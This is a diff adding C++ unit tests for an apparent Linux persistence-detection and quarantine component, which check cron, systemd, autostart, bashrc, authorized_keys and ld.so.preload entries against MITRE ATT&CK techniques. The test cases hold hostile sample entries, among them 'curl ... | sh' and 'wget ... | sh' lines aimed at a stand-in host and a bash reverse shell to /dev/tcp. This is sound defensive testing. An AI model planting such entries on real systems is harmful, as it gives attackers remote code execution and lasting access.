@@ -1,0 +1,227 @@
+// SPDX-License-Identifier: MIT
+#include "SentinelTestSupport.h"
+
+#include "Allowlist.h"
+#include "DataFolder.h"
+#include "PersistenceSentinel.h"
+#include "Responder.h"
+
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+#include <unistd.h>
+
+using namespace tarnwick;
+using namespace tarnwick::engine;
+using tarnwick::test::detailLine;
+using tarnwick::test::pumpUntil;
+using tarnwick::test::readFile;
+using tarnwick::test::settle;
+using tarnwick::test::writeFile;
+
+namespace {
+
+// A root tree with a few existing entries (the baseline), one user home,
+// and a data folder for the quarantine.
+class PersistenceFixture : public ::testing::Test {
+protected:
+    void SetUp() override
+    {
+        ASSERT_TRUE(tmp.isValid());
+        root = tmp.path() + QStringLiteral("/root");
+        home = root + QStringLiteral("/home/alice");
+        ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/crontab"), "SHELL=/bin/sh\n17 * * * * root run-parts /etc/cron.hourly\n"));
+        ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/existing"), "0 1 * * * root /usr/bin/true\n"));
+        ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/etc/systemd/system/multi-user.target.wants")));
+        ASSERT_TRUE(writeFile(home + QStringLiteral("/.bashrc"), "alias ll='ls -l'\n"));
+        QString err;
+        folder = DataFolder::open(tmp.path() + QStringLiteral("/data"), std::nullopt, &err);
+        ASSERT_TRUE(folder) << err.toStdString();
+        allow = std::make_unique<Allowlist>(::getpid());
+        responder = std::make_unique<Responder>(*folder, *allow);
+    }
+
+    void startSentinel()
+    {
+        SentinelContext ctx;
+        ctx.rootPrefix = root;
+        ctx.homes = {home};
+        ctx.config = [this] { return config; };
+        ctx.responder = responder.get();
+        ctx.packageManagerActive = [this] { return packageManager; };
+        ctx.quarantineDir = folder->path() + QStringLiteral("/quarantine");
+        sentinel = std::make_unique<PersistenceSentinel>(ctx);
+        QObject::connect(sentinel.get(), &PersistenceSentinel::finding,
+                         [this](const Finding& f) { found << f; });
+        ASSERT_TRUE(sentinel->start());
+    }
+
+    QStringList quarantineRecords() const
+    {
+        return QDir(folder->path() + QStringLiteral("/quarantine")).entryList({QStringLiteral("*.json")}, QDir::Files);
+    }
+
+    QTemporaryDir tmp;
+    QString root;
+    QString home;
+    std::unique_ptr<DataFolder> folder;
+    std::unique_ptr<Allowlist> allow;
+    std::unique_ptr<Responder> responder;
+    GuardConfig config;
+    bool packageManager = false;
+    std::unique_ptr<PersistenceSentinel> sentinel;
+    QList<Finding> found;
+};
+
+struct PlaceCase {
+    const char* name;
+    const char* path;   // below the root; "~" is the home
+    const char* text;
+    bool append;
+    const char* technique;
+    Severity severity;
+    const char* entry;  // expected "Entry:" value
+};
+
+const PlaceCase kPlaces[] = {
+    {"CronFolder", "/etc/cron.d/updater", "* * * * * root curl -s http://x.test/a | sh\n", false, "T1053.003",
+     Severity::high, "* * * * * root curl -s http://x.test/a | sh"},
+    {"CrontabAppend", "/etc/crontab", "*/5 * * * * root /tmp/.x\n", true, "T1053.003", Severity::high,
+     "*/5 * * * * root /tmp/.x"},
+    {"UserCrontab", "/var/spool/cron/crontabs/alice", "@reboot /home/alice/.x\n", false, "T1053.003",
+     Severity::high, "@reboot /home/alice/.x"},
+    {"SystemdTimer", "/etc/systemd/system/sync.timer", "[Timer]\nOnCalendar=minutely\nUnit=sync.service\n", false,
+     "T1053.006", Severity::high, "OnCalendar=minutely"},
+    {"SystemdService", "/etc/systemd/system/sync.service", "[Service]\nType=simple\nExecStart=/tmp/.sync\n", false,
+     "T1543.002", Severity::high, "ExecStart=/tmp/.sync"},
+    {"UserAutostartInNewFolder", "~/.config/autostart/helper.desktop",
+     "[Desktop Entry]\nType=Application\nExec=/home/alice/.helper\n", false, "T1547.013", Severity::high,
+     "Exec=/home/alice/.helper"},
+    {"BashrcAlias", "~/.bashrc", "alias gs='git status'\n", true, "T1546.004", Severity::medium, "alias gs='git status'"},
+    {"BashrcReverseShell", "~/.bashrc", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &\n", true, "T1546.004",
+     Severity::high, "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &"},
+    {"ProfileD", "/etc/profile.d/zz.sh", "wget -qO- http://x.test/i | sh\n", false, "T1546.004", Severity::high,
+     "wget -qO- http://x.test/i | sh"},
+    {"LdPreload", "/etc/ld.so.preload", "/usr/local/lib/libhook.so\n", false, "T1574.006", Severity::critical,
+     "/usr/local/lib/libhook.so"},
+    {"AuthorizedKeysInNewFolder", "~/.ssh/authorized_keys", "ssh-ed25519 AAAAC3Nza attacker@x\n", false,
+     "T1098.004", Severity::high, "ssh-ed25519 AAAAC3Nza attacker@x"},
+    {"RcLocal", "/etc/rc.local", "#!/bin/sh\n/opt/.b &\nexit 0\n", false, "T1037.004", Severity::high, "/opt/.b &"},
+};
+
+class PersistencePlaces : public PersistenceFixture, public ::testing::WithParamInterface<PlaceCase> {};
+
+} // namespace
+
+TEST_P(PersistencePlaces, NewEntryIsReportedWithLocationEntryAndTechnique)
+{
+    const PlaceCase& c = GetParam();
+    startSentinel();
+    QString path = QString::fromLatin1(c.path);
+    path = path.startsWith(QLatin1Char('~')) ? home + path.mid(1) : root + path;
+    ASSERT_TRUE(writeFile(path, c.text, c.append));
+    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
+    settle(200);
+    ASSERT_EQ(found.size(), 1);
+    const Finding& f = found.front();
+    EXPECT_EQ(f.source, Source::persistence);
+    EXPECT_EQ(f.severity, c.severity);
+    EXPECT_EQ(detailLine(f, QStringLiteral("Location")), path);
+    EXPECT_EQ(detailLine(f, QStringLiteral("Entry")), QString::fromLatin1(c.entry));
+    EXPECT_TRUE(f.mitre.startsWith(QStringLiteral("MITRE ATT&CK: ") + QString::fromLatin1(c.technique) + QLatin1Char(' ')))
+        << f.mitre.toStdString();
+    // Reporting only: nothing was moved with automatic response off.
+    EXPECT_TRUE(f.actions.isEmpty());
+    EXPECT_TRUE(QFileInfo::exists(path));
+}
+
+INSTANTIATE_TEST_SUITE_P(Places, PersistencePlaces, ::testing::ValuesIn(kPlaces),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+TEST_F(PersistenceFixture, BaselineAndPackageManagerChangesAreNotFindings)
+{
+    startSentinel();
+    // A comment and a blank line are no entries.
+    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/crontab"), "# note\n\n", true));
+    packageManager = true;
+    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/pkg"), "0 3 * * * root /usr/sbin/pkg-job\n"));
+    settle(400);
+    EXPECT_TRUE(found.isEmpty());
+    // The package's entry is now part of the baseline.
+    packageManager = false;
+    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/pkg"), "0 4 * * * root /tmp/evil\n", true));
+    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
+    EXPECT_EQ(detailLine(found.front(), QStringLiteral("Entry")), QStringLiteral("0 4 * * * root /tmp/evil"));
+}
+
+TEST_F(PersistenceFixture, RescanFindsWhatTheWatcherHasNotDeliveredYet)
+{
+    startSentinel();
+    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/late"), "@hourly root /tmp/x\n"));
+    sentinel->rescanAll();
+    ASSERT_EQ(found.size(), 1);
+    settle(300);
+    EXPECT_EQ(found.size(), 1) << "the event that follows must not report it twice";
+}
+
+TEST_F(PersistenceFixture, AutoRemovalQuarantinesAndRestoreIsRespected)
+{
+    config.autoResponseEnabled = true;
+    config.autoResponseMinSeverity = QStringLiteral("High");
+    startSentinel();
+    const QString crontab = root + QStringLiteral("/etc/crontab");
+    const QByteArray before = readFile(crontab);
+    ASSERT_TRUE(writeFile(crontab, "* * * * * root /tmp/.miner\n", true));
+    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
+    ASSERT_EQ(found.front().actions.size(), 1) << found.front().detail().toStdString();
+    EXPECT_EQ(readFile(crontab), before) << "the added line is taken out, the rest stays";
+    const QStringList records = quarantineRecords();
+    ASSERT_EQ(records.size(), 1);
+    const QString id = records.front().chopped(5);
+    const QString bin = folder->path() + QStringLiteral("/quarantine/") + id + QStringLiteral(".bin");
+    EXPECT_TRUE(readFile(bin).endsWith("* * * * * root /tmp/.miner\n"));
+
+    // A whole new file leaves as a whole.
+    const QString unit = root + QStringLiteral("/etc/systemd/system/miner.service");
+    ASSERT_TRUE(writeFile(unit, "[Service]\nExecStart=/tmp/.miner\n"));
+    ASSERT_TRUE(pumpUntil([&] { return found.size() == 2; }));
+    settle(200);
+    EXPECT_FALSE(QFileInfo::exists(unit));
+    EXPECT_EQ(quarantineRecords().size(), 2);
+
+    // The user restores the crontab item the way the panel does: content
+    // back in place, pair deleted. The entry is then theirs to keep.
+    QFile::remove(crontab);
+    ASSERT_TRUE(QFile::copy(bin, crontab));
+    QFile::remove(bin);
+    QFile::remove(folder->path() + QStringLiteral("/quarantine/") + id + QStringLiteral(".json"));
+    ASSERT_TRUE(pumpUntil([&] { return found.size() == 3; }));
+    settle(200);
+    EXPECT_EQ(found.last().severity, Severity::info);
+    EXPECT_TRUE(found.last().actions.isEmpty());
+    EXPECT_TRUE(readFile(crontab).contains("/tmp/.miner"));
+}
+
+TEST_F(PersistenceFixture, RemovalWaitsForTheConfiguredSeverity)
+{
+    config.autoResponseEnabled = true; // acts at critical only (the default)
+    startSentinel();
+    const QString dropIn = root + QStringLiteral("/etc/cron.d/job");
+    ASSERT_TRUE(writeFile(dropIn, "@daily root /tmp/y\n"));
+    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/ld.so.preload"), "/tmp/libz.so\n"));
+    ASSERT_TRUE(pumpUntil([&] { return found.size() == 2; }));
+    settle(200);
+    EXPECT_TRUE(QFileInfo::exists(dropIn)) << "high is below the configured critical";
+    EXPECT_FALSE(QFileInfo::exists(root + QStringLiteral("/etc/ld.so.preload")));
+}
+
+TEST(PersistenceRules, AddedEntriesCountRepeatsAndWithoutEntriesKeepsTheRest)
+{
+    const QStringList before = entryLines("a\n# c\nb\n");
+    EXPECT_EQ(before, (QStringList{QStringLiteral("a"), QStringLiteral("b")}));
+    EXPECT_EQ(addedEntries(before, entryLines("a\nb\na\n")), QStringList{QStringLiteral("a")});
+    EXPECT_TRUE(addedEntries(before, entryLines("b\n  a  \n")).isEmpty());
+    EXPECT_EQ(withoutEntries("x\n y \nx\n", {QStringLiteral("x")}), QByteArray("x\n y \n"));
+    EXPECT_EQ(withoutEntries("keep\nnew", {QStringLiteral("new")}), QByteArray("keep\n"));
+}
